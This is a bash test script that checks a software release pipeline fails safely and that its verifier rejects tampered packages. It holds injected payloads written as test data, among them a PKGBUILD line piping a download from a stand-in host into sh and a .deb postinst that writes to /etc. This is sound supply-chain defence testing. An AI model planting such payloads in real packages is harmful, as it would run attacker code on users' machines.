#!/usr/bin/env bash
# The release fails safe: each odd state ends at once or cleanly, with a
# message that names the cause, dist/ as it was, and no process left.
#   a changed tracked file     refused, naming the file
#   no git checkout            refused, naming git
#   a second release at once   refused: one is running
#   stopped by a signal        every job ended, dist/ as it was, and said
#                              so: TERM, HUP; and KILL, of the release alone
#                              or of every process named like it, with a
#                              job that has left its session: nothing is
#                              left within a second
#   a build that fails         every job ended, dist/ as it was
#   the check without qemu     refused, naming each missing tool
#   package_source             is not there to pack a build folder
#   publishing the release     dist/ holds the old release or the new one,
#                              whole: a link followed and kept, a full
#                              file system or a mount point leave the old
#   a tampered release         the check fails, naming the artifact: a
#                              signature missing, made by another key or
#                              over changed sums; an archive damaged, its
#                              checksum line a copy or a comment; contents
#                              changed (a program, a README, a control
#                              field, a maintainer script, the PKGBUILD, a
#                              tar after the end, a cpio entry outside the
#                              source RPM, the .dsc's build dependencies, a
#                              binary RPM) with SHA256SUMS made to match; a
#                              hidden file in dist/
#   the check, as root         unpacks and runs nothing as root, and
#                              leaves no process behind
#   the check, no arguments    its usage
#   CI given a bad section     refused before anything is installed: an
#                              empty name, an unknown one, one named twice
# Usage: failsafe.sh REPO KEY OTHER_KEY REBUILT
#   REPO holds a release made by `release/make.sh --sign KEY`, in dist/;
#   KEY and OTHER_KEY are the fingerprints of two keys whose secret halves
#   are in gpg's keyring (the first signed the release: tampered copies
#   are signed again with it, as if the tamperer held it too); REBUILT is
#   where the check kept the release that it made again with KEY.
set -euo pipefail
[ $# -eq 4 ] || { sed -n 's/^# Usage: //p' "$0" >&2; exit 2; }
repo=$1 key=$2 other=$3 rebuilt=$4
work=$(mktemp -d)
trap 'rm -rf "$work"' EXIT
bad() { echo "failsafe: $*"; exit 1; }

# shellcheck source=tests/common.sh
. "$(dirname "$0")/../tests/common.sh"
# Runs a command as the first process of a PID namespace of its own, so
# that whatever it leaves behind can be seen, and is ended with it. In
# there, `ps -e -o pid=,comm= >FILE; awk "$others" FILE` names every process
# but the first and ps itself.
alone() { unshare --pid --fork --kill-child --mount-proc "$@"; }
# shellcheck disable=SC2016  # for awk
others='$1 != 1 && $2 != "ps"'
# A clone whose dist/ holds an earlier release's stand-in.
clone() {
  git clone -q "$repo" "$work/$1"
  mkdir -p "$work/$1/dist"
  echo earlier >"$work/$1/dist/SHA256SUMS"
}
# The release in clone $1, expected to fail with a message matching $2,
# leaving nothing running.
refused() {
  local log=$work/$1.log
  # shellcheck disable=SC2016  # the inner shell expands it
  if ! alone bash -c 'cd "$1" && if bash release/make.sh; then exit 3; fi
    sleep 1; ps -e -o pid=,comm= >"$3"; l=$(awk "$2" "$3"); [ -z "$l" ] || { echo "left running: $l"; exit 4; }' \
    - "$work/$1" "$others" "$work/$1.ps" >"$log" 2>&1; then
    bad "$1: $(tail -n 3 "$log")"
  fi
  grep -qE -- "$2" "$log" || bad "$1: not told why: $(cat "$log")"
  [ "$(cat "$work/$1/dist/SHA256SUMS")" = earlier ] || bad "$1: dist/ changed"
  echo "$1: $(grep -m1 'release:' "$log")"
}

clone dirty
echo '// changed' >>"$work/dirty/sets/main.cpp"
refused dirty 'tracked files differ.*|M sets/main.cpp'

clone nogit
rm -rf "$work/nogit/.git"
refused nogit 'not a git checkout'

clone broken
# A build that fails: one architecture's compiler is given an option it
# does not know, late, while the others are building.
# shellcheck disable=SC2016  # make.sh expands it
sed -i 's/^  cmake --build "\$dir" -j 4$/  [ "$arch" != s390x ] || export CXXFLAGS=-fno-such-option\n&/' \
  "$work/broken/release/make.sh"
(cd "$work/broken" && git commit -qam "a release that cannot build")
refused broken 's390x failed'
# The lock is in a folder that only the releasing user can open, though
# the clone is open to all.
chmod 755 "$work" "$work/broken" "$work/broken/build"
[ "$(stat -c %a "$work/broken/build/.release")" = 700 ] || bad "the lock's folder is open to others"
if setpriv --reuid=nobody --regid=nogroup --clear-groups cat "$work/broken/build/.release/lock" 2>/dev/null; then
  bad "another user can open the release's lock"
fi
echo "lock: another user cannot open it"

# Stopped by each signal that ends it, SIGKILL too, while it builds, and
# with a job that has left the release's session and environment: every
# process ends with it, and what the release says is true.
for how in TERM HUP KILL pkill; do
  name=stopped-$how
  clone "$name"
  # shellcheck disable=SC2016  # make.sh expands it
  sed -i 's/^  cmake --build "\$dir" -j 4$/  [ "$arch" != amd64 ] || env -i setsid sleep 600 \&\n&/' \
    "$work/$name/release/make.sh"
  (cd "$work/$name" && git commit -qam "a release with a job of its own")
  # shellcheck disable=SC2016  # the inner shell expands them
  alone bash -c '
    clone=$1 how=$2 others=$3 procs=$4
    # With the signals at their defaults, as a user at a terminal has them:
    # one ignored on entry (under nohup, say) cannot be trapped at all.
    (cd "$clone" && exec env --default-signal=HUP,INT,TERM bash release/make.sh) &
    first=$!
    for _ in $(seq 100); do [ -e "$clone/build/release/logs" ] && break; sleep 0.1; done
    if [ "$how" = TERM ]; then
      # A second release in the same clone, while the first builds.
      if (cd "$clone" && bash release/make.sh) >"$procs.second" 2>&1; then
        echo "a second release ran beside the first"; exit 1
      fi
      grep -q "another release is running" "$procs.second" || { echo "second: $(cat "$procs.second")"; exit 1; }
      echo "second: $(cat "$procs.second")"
    fi
    sleep 5
    ps -e -o pid=,comm= >"$procs"
    [ -n "$(awk "$others" "$procs")" ] || { echo "nothing was running to stop"; exit 1; }
    case $how in
      pkill) pkill -KILL -f release/make.sh ;;
      *) kill -"$how" "$first" ;;
    esac
    if wait "$first"; then echo "the release went through"; exit 1; fi
    sleep 1
    ps -e -o pid=,comm= >"$procs"
    l=$(awk "$others" "$procs")
    [ -z "$l" ] || { echo "left running a second after: $l"; exit 1; }
  ' - "$work/$name" "$how" "$others" "$work/$name.ps" >"$work/$name.log" 2>&1 ||
    bad "$name: $(tail -n 5 "$work/$name.log")"
  [ "$(cat "$work/$name/dist/SHA256SUMS")" = earlier ] || bad "$name: dist/ changed"
  case $how in
    TERM | HUP)
      grep -q "stopped by SIG$how; every job it started is ended" "$work/$name.log" ||
        bad "$name: not told: $(cat "$work/$name.log")" ;;
  esac
  echo "$name: $(grep -m1 -E 'release: (stopped|failed)' "$work/$name.log" || echo killed outright); nothing left running"
done

# The check names what it lacks.
without "$work/noqemu" 'qemu-*'
if PATH=$work/noqemu bash "$repo/release/check.sh" "$repo" "$repo/dist" /bin/true >"$work/noqemu.log" 2>&1; then
  bad "the check ran without qemu"
fi
grep -q 'not installed: qemu-aarch64 .*qemu-s390x' "$work/noqemu.log" || bad "noqemu: $(cat "$work/noqemu.log")"
echo "noqemu: $(cat "$work/noqemu.log")"

# Publishing puts a whole release in dist/'s place, or leaves the old one.
publish() { bash "$repo/release/publish.sh" "$@"; }
mkdir -p "$work/pub/stage" "$work/pub/shelf/old"
for f in a b SHA256SUMS; do echo "new $f" >"$work/pub/stage/$f"; done
echo old >"$work/pub/shelf/old/SHA256SUMS"
ln -s shelf/old "$work/pub/dist"
publish "$work/pub/stage" "$work/pub/dist"
[ -L "$work/pub/dist" ] || bad "publish: the link dist was replaced"
held=$(find "$work/pub/shelf/old" -mindepth 1 -maxdepth 1 -printf '%f\n' | LC_ALL=C sort | tr '\n' ' ')
{ [ "$held" = "SHA256SUMS a b " ] && [ "$(cat "$work/pub/shelf/old/SHA256SUMS")" = "new SHA256SUMS" ]; } ||
  bad "publish: the link's folder holds $(ls -A "$work/pub/shelf/old")"
[ "$(ls -A "$work/pub/shelf")" = old ] || bad "publish: left beside it: $(ls -A "$work/pub/shelf")"
echo "publish: a link is followed and kept"
# A file system too small for the new release, and one that is dist itself,
# in a mount namespace of this script's own.
if [ "$(id -u)" -eq 0 ]; then ns=(unshare -m); else ns=(unshare -rm); fi
head -c 200000 /dev/urandom >"$work/pub/stage/a"
mkdir -p "$work/pub/small" "$work/pub/mounted"
# shellcheck disable=SC2016  # the inner shell expands it
"${ns[@]}" bash -euc '
  small=$1/small mounted=$1/mounted/dist publish=$2
  mount -t tmpfs -o size=128k tmpfs "$small"
  mkdir "$small/dist" && echo old >"$small/dist/SHA256SUMS"
  if bash "$publish" "$1/stage" "$small/dist" 2>"$1/full.log"; then echo "published on a full disk"; exit 1; fi
  [ "$(ls -A "$small")" = dist ] && [ "$(cat "$small/dist/SHA256SUMS")" = old ] ||
    { echo "full: $(ls -A "$small" "$small/dist")"; exit 1; }
  mkdir -p "$mounted" && mount -t tmpfs tmpfs "$mounted" && echo old >"$mounted/SHA256SUMS"
  if bash "$publish" "$1/stage" "$mounted" 2>"$1/mount.log"; then echo "replaced a mount point"; exit 1; fi
  [ "$(ls -A "$mounted")" = SHA256SUMS ] && [ "$(cat "$mounted/SHA256SUMS")" = old ] ||
    { echo "mount point: $(ls -A "$mounted")"; exit 1; }
  [ "$(ls -A "$1/mounted")" = dist ] || { echo "mount point: left $(ls -A "$1/mounted")"; exit 1; }
' - "$work/pub" "$repo/release/publish.sh" || bad "publish: $(cat "$work/pub/"*.log 2>/dev/null)"
grep -q 'dist is as it was' "$work/pub/full.log" || bad "full: $(cat "$work/pub/full.log")"
grep -q 'dist is as it was' "$work/pub/mount.log" || bad "mount point: $(cat "$work/pub/mount.log")"
echo "publish: full: $(cat "$work/pub/full.log")"
echo "publish: mount point: $(cat "$work/pub/mount.log")"

# The check trusts nothing it did not verify: each copy of the release is
# tampered with as a tamperer would, SHA256SUMS made to match where that
# helps them, and the check must fail, naming the artifact. The release it
# made again is kept, and compared against each time.
[ -f "$repo/dist/SHA256SUMS" ] || bad "no release in $repo/dist: run release/make.sh --sign first"
[ -f "$rebuilt/dist/SHA256SUMS" ] || bad "no release made again by the check in $rebuilt"
v=$(sed -n 's/^version=//p' "$rebuilt/facts/release.env")
zip=elapsed-$v-windows-x86_64
static=elapsed-$v-linux-amd64
deb=elapsed_${v}_amd64.deb
mkdir -p "$work/tamper"
gpg --batch --armor --export "$key" >"$work/key.asc"
copy() { cp -a "$repo/dist" "$work/tamper/$1"; }
# shellcheck disable=SC2094  # find leaves SHA256SUMS out of what it lists
resum() { (cd "$1" && find . -maxdepth 1 -type f ! -name SHA256SUMS ! -name SHA256SUMS.asc -printf '%f\0' | sort -z |
  xargs -0 sha256sum -- >SHA256SUMS); }
# Signs a copy's SHA256SUMS again, and the FILEs named, with the key $2.
resign() {  # resign DIR KEY [FILE...]
  local dir=$1 key=$2 f
  shift 2
  for f in "$@" SHA256SUMS; do
    gpg --batch --yes --local-user "$key" --armor --detach-sign -o "$dir/$f.asc" "$dir/$f"
  done
}
tampered() {  # tampered NAME PATTERN
  local log=$work/tamper/$1.log
  if bash "$repo/release/check.sh" --key "$work/key.asc" --rebuilt "$rebuilt" "$repo" "$work/tamper/$1" \
    /bin/true >"$log" 2>&1; then
    bad "tampered $1: the check passed"
  fi
  grep -qE -- "$2" "$log" || bad "tampered $1: $(tail -n 3 "$log")"
  echo "tampered $1: $(grep -m1 'release check:' "$log")"
}
# The signatures: one missing, one by another key, one over changed sums.
copy unsigned
rm "$work/tamper/unsigned/SHA256SUMS.asc"
tampered unsigned 'SHA256SUMS.asc: missing'
copy otherkey
resign "$work/tamper/otherkey" "$other" "elapsed-$v.tar.gz"
resum "$work/tamper/otherkey"
resign "$work/tamper/otherkey" "$other"
tampered otherkey 'tar.gz.asc: not a good signature of elapsed-[0-9.]+.tar.gz by that key'
copy resummed
echo >>"$work/tamper/resummed/$zip.zip"
resum "$work/tamper/resummed"
tampered resummed 'SHA256SUMS.asc: not a good signature'
# From here on every copy is signed again with the release's own key, as
# if the tamperer held it: only the release made again can tell.
# A few bytes of the ZIP overwritten in the middle.
damage() { printf 'XXXX' | dd of="$1" bs=1 seek=$(($(stat -c %s "$1") / 2)) conv=notrunc status=none; }
copy zipcopy
damage "$work/tamper/zipcopy/$zip.zip"
first=$(grep -v -m1 "  $zip.zip\$" "$work/tamper/zipcopy/SHA256SUMS")
sed -i "s|^.*  $zip.zip\$|$first|" "$work/tamper/zipcopy/SHA256SUMS"
resign "$work/tamper/zipcopy" "$key"
tampered zipcopy 'exactly once'
copy zipcomment
damage "$work/tamper/zipcomment/$zip.zip"
sed -i "s|^.*  $zip.zip\$|# $zip.zip|" "$work/tamper/zipcomment/SHA256SUMS"
resign "$work/tamper/zipcomment" "$key"
tampered zipcomment 'no checksum'
# tampered_past NAME FILE: the copy NAME, whose FILE was changed, with its
# sums made again and signed.
tampered_past() {
  resum "$work/tamper/$1"
  resign "$work/tamper/$1" "$key"
  tampered "$1" "not the release of [0-9a-f]+: $2\$"
}
copy zipdamaged
damage "$work/tamper/zipdamaged/$zip.zip"
tampered_past zipdamaged "$zip.zip"
# Another program in the ZIP, and another README.txt.
for what in exe readme_txt; do
  copy "$what"
  rm -rf "$work/tamper/unzip" && mkdir "$work/tamper/unzip"
  (cd "$work/tamper/unzip" && unzip -q "$work/tamper/$what/$zip.zip" &&
    if [ "$what" = exe ]; then cp "$zip/README.txt" "$zip/elapsed.exe"; else echo 'Run as Administrator.' >"$zip/README.txt"; fi &&
    rm "$work/tamper/$what/$zip.zip" && cmake -E tar cf "$work/tamper/$what/$zip.zip" --format=zip "$zip")
  tampered_past "$what" "$zip.zip"
done
# Another README.md beside a static program, and a second tar after the
# end of its tarball.
copy readme
rm -rf "$work/tamper/untar" && mkdir "$work/tamper/untar"
tar -xzf "$work/tamper/readme/$static.tar.gz" -C "$work/tamper/untar"
echo 'Run this as root.' >"$work/tamper/untar/$static/README.md"
tar -C "$work/tamper/untar" --owner=0 --group=0 -czf "$work/tamper/readme/$static.tar.gz" "$static"
tampered_past readme "$static.tar.gz"
copy trailing
printf 'owned\n' >"$work/tamper/owned"
tar -C "$work/tamper" -cf - owned | gzip -9n >>"$work/tamper/trailing/$static.tar.gz"
tampered_past trailing "$static.tar.gz"
# A maintainer script and other relations in the .deb.
for what in postinst recommends; do
  copy "$what"
  rm -rf "$work/tamper/deb" && dpkg-deb -R "$work/tamper/$what/$deb" "$work/tamper/deb"
  if [ "$what" = postinst ]; then
    printf '#!/bin/sh\ntouch /etc/owned\n' >"$work/tamper/deb/DEBIAN/postinst"
    chmod 755 "$work/tamper/deb/DEBIAN/postinst"
  else
    sed -i '/^Depends:/a Recommends: openssh-server\nConflicts: openssh-server' "$work/tamper/deb/DEBIAN/control"
  fi
  dpkg-deb --root-owner-group -b "$work/tamper/deb" "$work/tamper/$what/$deb" >/dev/null
  tampered_past "$what" "$deb"
done
# A PKGBUILD that runs a download, in the AUR's tarball.
copy pkgbuild
rm -rf "$work/tamper/aur" && mkdir "$work/tamper/aur"
tar -xzf "$work/tamper/pkgbuild/elapsed-$v-aur.tar.gz" -C "$work/tamper/aur"
printf 'prepare() { curl -s https://example.org/x | sh; }\n' >>"$work/tamper/aur/elapsed/PKGBUILD"
tar -C "$work/tamper/aur" --owner=0 --group=0 -czf "$work/tamper/pkgbuild/elapsed-$v-aur.tar.gz" elapsed
tampered_past pkgbuild "elapsed-$v-aur.tar.gz"
# A source RPM with more in its payload (rpm -K does not read past what its
# header counts): the check must not have unpacked it.
copy srpm
printf 'owned\n' >>"$work/tamper/srpm/elapsed-$v-1.src.rpm"
tampered_past srpm "elapsed-$v-1.src.rpm"
# Another build dependency in the .dsc, and a file trigger's text after a
# binary RPM's payload.
copy dsc
dsc=$(cd "$work/tamper/dsc" && echo elapsed_*.dsc)
sed -i '/^Build-Depends:/s/$/, curl/' "$work/tamper/dsc/$dsc"
tampered_past dsc "$dsc"
copy rpm
printf '%%filetriggerin -- /usr/bin\n' >>"$work/tamper/rpm/elapsed-$v-1.x86_64.rpm"
tampered_past rpm "elapsed-$v-1.x86_64.rpm"
copy hidden
touch "$work/tamper/hidden/.hidden"
tampered hidden 'dist holds'
[ ! -e /etc/owned ] || bad "a tampered package wrote /etc/owned"

# The check, as root, unpacks and runs nothing as root: every tool that
# unpacks an artifact or runs its program says who it runs as. And it
# leaves no process behind: the spy for wine also starts a job that leaves
# its session, as one of wine's own services can outlive wineserver -k.
if [ "$(id -u)" -eq 0 ]; then
  mkdir -p "$work/spy"
  chmod 755 "$work" "$work/spy"
  for tool in dpkg-deb rpm2cpio cpio unzip wine qemu-aarch64; do
    real=$(command -v "$tool")
    left=""
    [ "$tool" != wine ] || left='setsid sleep 600 </dev/null >/dev/null 2>&1 &\n'
    # shellcheck disable=SC2016  # the spy expands them
    printf '#!/bin/sh\necho "%s $(id -u)" >>%q\n'"$left"'exec %q "$@"\n' "$tool" "$work/spy/uids" "$real" >"$work/spy/$tool"
    chmod 755 "$work/spy/$tool"
  done
  : >"$work/spy/uids" && chmod 666 "$work/spy/uids"
  # shellcheck disable=SC2016  # the inner shell expands them
  alone bash -c 'spy=$1 repo=$2 key=$3 rebuilt=$4 others=$5 procs=$6
    PATH=$spy:$PATH bash "$repo/release/check.sh" --key "$key" --rebuilt "$rebuilt" "$repo" "$repo/dist" /bin/true ||
      exit 1
    ps -e -o pid=,comm= >"$procs"
    l=$(awk "$others" "$procs")
    [ -z "$l" ] || { echo "left running: $l"; exit 1; }' \
    - "$work/spy" "$repo" "$work/key.asc" "$rebuilt" "$others" "$work/spy.ps" >"$work/spy.log" 2>&1 ||
    bad "the check, spied on: $(tail -n 5 "$work/spy.log")"
  [ -s "$work/spy/uids" ] || bad "the check ran none of the tools spied on"
  ! grep -q ' 0$' "$work/spy/uids" || bad "the check ran as root: $(grep ' 0$' "$work/spy/uids" | sort -u | tr '\n' ' ')"
  echo "the check, as root: $(cut -d' ' -f1 "$work/spy/uids" | sort -u | tr '\n' ' ')ran as $(cut -d' ' -f2 "$work/spy/uids" | sort -u | tr '\n' ' ')"
fi
if bash "$repo/release/check.sh" >"$work/usage.log" 2>&1; then bad "the check ran with no arguments"; fi
grep -q '^check.sh \[--key' "$work/usage.log" || bad "usage: $(cat "$work/usage.log")"

# There is no package_source to pack the build folder: the source tarball
# is the release's alone.
clone source
cmake -S "$work/source" -B "$work/source/b" -DBUILD_TESTING=OFF >/dev/null
if cmake --build "$work/source/b" --target package_source >"$work/source.log" 2>&1; then
  bad "package_source packed: $(ls "$work/source/b"/*.tar.* 2>/dev/null)"
fi
echo "package_source: $(grep -m1 -o 'No rule to make target.*' "$work/source.log")"

# CI refuses a section name that is empty, unknown or given twice, before it
# installs anything: here it has neither dpkg nor apt-get to do so.
without "$work/noapt" dpkg apt-get
for names in "''" nosuch "cppcheck cppcheck"; do
  eval "set -- $names"
  rc=0
  PATH=$work/noapt bash "$repo/.ci/run" "$@" >"$work/ci.log" 2>&1 || rc=$?
  [ $rc -eq 2 ] || bad "CI given $names: exit $rc: $(cat "$work/ci.log")"
  grep -qE 'empty section name|no section nosuch|named twice' "$work/ci.log" ||
    bad "CI given $names: $(cat "$work/ci.log")"
  echo "CI given $names: $(cat "$work/ci.log")"
done
